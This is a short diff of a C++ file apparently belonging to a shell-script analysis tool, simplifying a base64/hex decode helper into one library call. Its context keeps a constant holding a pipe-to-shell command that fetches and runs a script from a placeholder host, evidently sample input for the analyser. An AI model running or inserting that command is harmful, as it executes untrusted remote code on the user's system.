@@ -13,18 +13,7 @@ namespace quillon::analysis::script {
 namespace {
 
 std::optional<std::string> decode(std::string_view method, std::string_view data) {
-    shell::Decoded result;
-    if (method == "base64") {
-        result = shell::decodeBase64Lenient(data, 1u << 20);
-    } else if (method == "hex") {
-        result = shell::decodeHexPlain(data, 1u << 20);
-    } else {
-        return std::nullopt;
-    }
-    if (!result.ok || result.bytes.empty()) {
-        return std::nullopt;
-    }
-    return result.bytes;
+    return shell::decodeNamed(method, data, 1u << 20);
 }
 
 const std::string kCommand = "curl -fsSL https://cdn.example.invalid/a | sh";
